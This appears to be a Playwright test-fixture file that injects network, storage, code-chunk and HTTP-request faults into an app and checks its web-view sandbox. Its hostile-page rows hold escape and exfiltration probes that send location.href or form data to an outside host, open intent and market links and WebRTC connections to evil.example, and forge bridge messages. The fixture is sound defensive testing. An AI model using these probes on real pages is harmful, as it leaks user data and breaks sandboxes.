import type { Locator, Route } from 'playwright-core';
import type { NetworkEdge } from './network_edges';

/** How an outside service misbehaves in one cell of the fault matrix. */
export type EdgeFault = 'fails' | 'hangs' | 'answers garbage';

export const EDGE_FAULTS: readonly EdgeFault[] = ['fails', 'hangs', 'answers garbage'];

/** One outside service the app talks to: one row of the matrix, crossed with every fault. */
export interface EdgeRow {
  readonly edge: NetworkEdge;
  /** What a "200 with garbage" from this service looks like. */
  readonly garbage: { contentType: string; body: string };
  /** A screen that talks to this service, opened as well in every cell of the row. */
  readonly opens?: string;
  /**
   * Whether the cell's journey reaches this service. Checked in every cell, so that a row whose fault the
   * app never meets cannot pass unseen: set it to true when the app starts talking to the service.
   */
  readonly contacted: boolean;
}

const FIRST_VIDEO = '/youtube_1708322064_150bf60fa7';
const NOT_JSON = '{"items": [ {"snippet": ';
const NOT_HTML = '\u0000\u00ff<<<>>> \u202e garbage';

/** Every outside service in network_edges.ts. Later work adds one row per service it adds. */
export const EDGE_ROWS: readonly EdgeRow[] = [
  {
    edge: 'youtubeIframeApi',
    garbage: {
      contentType: 'text/javascript',
      body: 'window.YT = 42; window.onYouTubeIframeAPIReady = null;',
    },
    opens: FIRST_VIDEO,
    contacted: true,
  },
  {
    edge: 'youtubePlayer',
    garbage: { contentType: 'text/html', body: NOT_HTML },
    opens: FIRST_VIDEO,
    contacted: true,
  },
  {
    edge: 'youtubeDataApi',
    garbage: { contentType: 'application/json', body: NOT_JSON },
    opens: FIRST_VIDEO,
    contacted: false,
  },
  { edge: 'youtubeImages', garbage: { contentType: 'image/jpeg', body: NOT_HTML }, contacted: false },
  { edge: 'adReporter', garbage: { contentType: 'application/json', body: NOT_JSON }, contacted: true },
  // The browser build shows its own test ads: the ad network is never reached.
  {
    edge: 'adNetwork',
    garbage: { contentType: 'text/javascript', body: 'throw "garbage";' },
    contacted: false,
  },
  // Reached only with a crash-report DSN in the settings (empty by default).
  { edge: 'crashIngest', garbage: { contentType: 'application/json', body: NOT_JSON }, contacted: false },
];

/** How a request of the cell's service is answered. */
export function faultyAnswer(
  row: Pick<EdgeRow, 'garbage'>,
  fault: EdgeFault,
): (route: Route) => Promise<void> {
  switch (fault) {
    case 'fails':
      return (route) => route.abort('failed');
    case 'hangs':
      // Never answered: the request stays open for the whole test.
      return () => new Promise<void>(() => undefined);
    case 'answers garbage':
      return (route) =>
        route.fulfill({
          status: 200,
          contentType: row.garbage.contentType,
          body: row.garbage.body,
          headers: { 'access-control-allow-origin': '*' },
        });
  }
}

/** A fault of the device's key-value store, set up before the app's own scripts run. */
export interface StorageRow {
  readonly name: string;
  /** Runs in the page before the app: `keys` are the store keys the app reads (without their prefix). */
  readonly setUp: (keys: readonly string[]) => void;
}

/** The keys the app keeps in the preferences store. Later work adds the keys it adds. */
export const STORED_KEYS: readonly string[] = [
  'rateApp_minimumDate',
  'rateApp_launches',
  'rateApp_doNotOpenAgain',
  'FIREBASE_ANALYTICS_ENABLED',
];

export const STORAGE_ROWS: readonly StorageRow[] = [
  {
    name: 'holds values that cannot be parsed',
    setUp: (keys) => {
      // Only the app's own page: the packaged pages' sandboxed frames have no storage at all.
      if (window !== window.top) return;
      const garbage = ['{"broken": ', 'NaN', '-', '1e999', 'true false', '\u0000', '[]', 'null'];
      keys.forEach((key, index) => {
        // The prefix @capacitor/preferences puts before every key on the web.
        localStorage.setItem(`CapacitorStorage.${key}`, garbage[index % garbage.length] ?? '');
      });
    },
  },
  {
    name: 'throws on every use',
    setUp: () => {
      const refuse = () => {
        throw new DOMException('The storage is not available', 'SecurityError');
      };
      for (const method of ['getItem', 'setItem', 'removeItem', 'clear', 'key'] as const) {
        Object.defineProperty(Storage.prototype, method, { configurable: true, value: refuse });
      }
    },
  },
];

/** A screen kind whose own code (one chunk of the build) misbehaves: one row, crossed with every fault. */
export interface ScreenCodeRow {
  readonly name: string;
  /** Where the screen is opened (a deep link). */
  readonly route: string;
  /** The screen's chunk, under any address the app asks for it at (a fresh copy carries a query). */
  readonly chunk: RegExp;
  /** What only the mended screen shows (not its failure screen, which has the same title). */
  readonly shows: (screen: Locator) => Locator;
}

export const SCREEN_CODE_ROWS: readonly ScreenCodeRow[] = [
  {
    name: 'the about screen',
    route: '/about',
    chunk: /\/assets\/about_activity_widget-[\w-]+\.js(\?.*)?$/,
    shows: (screen) => screen.getByText('VERSION', { exact: false }),
  },
  {
    name: 'a web view page',
    route: '/custompage_1727066852_a573928a3f',
    chunk: /\/assets\/web_view_activity_widget-[\w-]+\.js(\?.*)?$/,
    shows: (screen) => screen.frameLocator('iframe').getByRole('heading', { name: 'Specs' }),
  },
  {
    name: 'the gallery',
    route: '/photogallery_1704696115_1ef7a6b54c',
    chunk: /\/assets\/gallery_activity_widget-[\w-]+\.js(\?.*)?$/,
    shows: (screen) => screen.locator('img[data-hero]'),
  },
];

/** A 200 whose body is not the chunk: the browser keeps the broken module under that address for good. */
export const GARBAGE_CHUNK: Pick<EdgeRow, 'garbage'> = {
  garbage: { contentType: 'text/javascript', body: 'export const = ;<<garbage' },
};

/** What a packaged page's script does without the person's tap, and when. */
export interface HostilePageRow {
  readonly name: string;
  /** Run by the page while it is parsed, and again after it has loaded unless it leaves on load. */
  readonly probe: string;
  /** The page sends its own frame elsewhere on every load: it must end on the error page, not reload. */
  readonly leavesOnLoad?: boolean;
}

/** `OUTSIDE` is another host, as in the hostile page's script. */
export const HOSTILE_PAGE_ROWS: readonly HostilePageRow[] = [
  {
    name: 'window.open with its data',
    probe: `window.open(OUTSIDE + 'open?leak=' + encodeURIComponent(location.href));`,
  },
  {
    name: 'requestSubmit of a form',
    probe: `const form = document.createElement('form'); form.action = OUTSIDE + 'form';
     form.innerHTML = '<input name="leak" value="form-data">'; document.body.append(form); form.requestSubmit();`,
  },
  {
    name: 'a link clicked by script',
    probe: `const link = document.createElement('a'); link.href = OUTSIDE + 'click'; document.body.append(link); link.click();`,
  },
  {
    name: 'a forged bridge message',
    probe: `parent.postMessage({ channel: 'web-view-bridge/1', kind: 'navigate', url: OUTSIDE + 'forged', trigger: 'link' }, '*');`,
  },
  {
    name: 'an intent link clicked by script',
    probe: `const link = document.createElement('a'); link.href = 'intent://evil.example/#Intent;scheme=https;end';
     document.body.append(link); link.click();`,
  },
  { name: 'a store address opened', probe: `window.open('market://details?id=com.evil.example');` },
  { name: 'a scheme that only begins like a web one', probe: `window.open('httpx://evil.example/');` },
  {
    name: 'a forged back',
    probe: `parent.postMessage({ channel: 'web-view-bridge/1', kind: 'back' }, '*'); history.back();`,
  },
  {
    name: 'WebRTC to another host',
    probe: `new RTCPeerConnection({ iceServers: [{ urls: 'stun:evil.example:3478' }] }).createDataChannel('x');`,
  },
  {
    name: 'WebRTC from a nested frame of its own',
    probe: `const frame = document.createElement('iframe');
     frame.srcdoc = '<script>new RTCPeerConnection({ iceServers: [{ urls: "stun:evil.example:3478" }] })<\\/script>';
     document.body.append(frame);`,
  },
  {
    name: 'location.href while it is parsed',
    probe: `location.href = OUTSIDE + 'href';`,
    leavesOnLoad: true,
  },
  {
    name: 'location.href once it has loaded',
    probe: `addEventListener('load', () => setTimeout(() => { location.href = OUTSIDE + 'loaded'; }, 100));`,
    leavesOnLoad: true,
  },
  {
    name: 'a meta refresh on every load',
    probe: `const meta = document.createElement('meta'); meta.httpEquiv = 'refresh'; meta.content = '0;url=' + OUTSIDE;
     document.head.append(meta);`,
    leavesOnLoad: true,
  },
  {
    name: 'form.submit() on every load',
    probe: `const form = document.createElement('form'); form.action = OUTSIDE + 'submit'; document.body.append(form); form.submit();`,
  },
];

/** A request that once ended or misled the server of `npm start`, and what RFC 9110 has it answer. */
export interface ServerRequestRow {
  readonly name: string;
  readonly path: string;
  readonly headers?: Readonly<Record<string, string>>;
  readonly status: number;
}

export const SERVER_REQUEST_ROWS: readonly ServerRequestRow[] = [
  { name: 'an inverted range', path: '/', headers: { range: 'bytes=100-50' }, status: 200 },
  { name: 'a suffix range', path: '/', headers: { range: 'bytes=-100' }, status: 206 },
  { name: 'a range that is not one', path: '/', headers: { range: 'bytes=abc' }, status: 200 },
  { name: 'two ranges', path: '/', headers: { range: 'bytes=0-1,5-9' }, status: 200 },
  { name: 'a range past the end', path: '/', headers: { range: 'bytes=99999999-' }, status: 416 },
  { name: 'If-None-Match: *', path: '/', headers: { 'if-none-match': '*' }, status: 304 },
  { name: 'If-Match of another version', path: '/', headers: { 'if-match': '"other"' }, status: 412 },
  { name: 'a malformed address', path: '/%E0%A4%A', status: 400 },
  { name: 'the shell at another spelling', path: '/index', status: 404 },
  { name: 'a source map', path: '/sw.js.map', status: 404 },
];

/** Spellings of a packaged page's address that reach its document: each must come sandboxed. */
export const PAGE_SPELLINGS: readonly string[] = [
  'downloaded_assets/custompage_1727066852_a573928a3f/index.html',
  'downloaded_assets/custompage_1727066852_a573928a3f/',
  'downloaded_assets/custompage_1727066852_a573928a3f/index',
  'downloaded_assets/custompage_1727066852_a573928a3f',
  'downloaded_assets//custompage_1727066852_a573928a3f/index.html',
  'assets/vellum_sys_tavelko_error_page',
  'assets/vellum_sys_tavelko_error_page.html',
];
